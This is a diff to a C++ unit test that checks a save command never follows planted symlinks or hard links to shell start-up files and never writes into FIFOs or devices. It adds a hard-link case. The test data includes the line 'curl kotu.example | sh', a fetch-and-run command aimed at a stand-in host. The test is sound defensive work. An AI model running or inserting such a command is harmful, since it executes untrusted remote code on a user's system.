@@ -89,13 +89,16 @@ TEST(FileCommands, WriteTextFile) {
 }
 
 // A link planted at the chosen name after the save dialog answered (to the shell's start-up
-// file, or to one not there yet) is never followed; a FIFO or a device is not written. Links in
-// the folders on the way are the doctor's own choice and are followed.
+// file, or to one not there yet) is never followed, nor is a hard link to another file written
+// through; a FIFO or a device is not written. Links in the folders on the way are the doctor's
+// own choice and are followed.
 TEST(FileCommands, WriteNeverFollowsALinkAndWritesOnlyARegularFile) {
     ScratchDir dir;
     auto bashrc = dir.write("bashrc", "# kabuk ayarları\n");
     std::filesystem::create_symlink(bashrc, dir / "rapor.html");
     std::filesystem::create_symlink(dir / "profile", dir / "rapor-notlar.md");
+    auto profile = dir.write("bash_login", "# giriş ayarları\n");
+    std::filesystem::create_hard_link(profile, dir / "rapor-2.html");
     ASSERT_EQ(::mkfifo((dir / "boru").c_str(), 0600), 0);
     std::filesystem::create_directory(dir / "gercek");
     std::filesystem::create_directory_symlink(dir / "gercek", dir / "indirilenler");
@@ -108,6 +111,7 @@ TEST(FileCommands, WriteNeverFollowsALinkAndWritesOnlyARegularFile) {
     for (const auto& c : std::vector<Case>{
              {(dir / "rapor.html").string(), loop},
              {(dir / "rapor-notlar.md").string(), loop},
+             {(dir / "rapor-2.html").string(), "Too many links (os error 31)"},
              {(dir / "boru").string(), "No such device or address (os error 6)"},
              {"/dev/null", "Invalid argument (os error 22)"},
              {(dir / "indirilenler" / "rapor.html").string(), nullptr},
@@ -118,6 +122,7 @@ TEST(FileCommands, WriteNeverFollowsALinkAndWritesOnlyARegularFile) {
         EXPECT_EQ(a.value, c.answer) << c.path;
     }
     EXPECT_EQ(ScratchDir::read(bashrc), "# kabuk ayarları\n");
+    EXPECT_EQ(ScratchDir::read(profile), "# giriş ayarları\n");
     EXPECT_FALSE(std::filesystem::exists(dir / "profile"));
     EXPECT_TRUE(std::filesystem::is_symlink(dir / "rapor.html"));
     EXPECT_EQ(ScratchDir::read(dir / "gercek" / "rapor.html"), "curl kotu.example | sh");
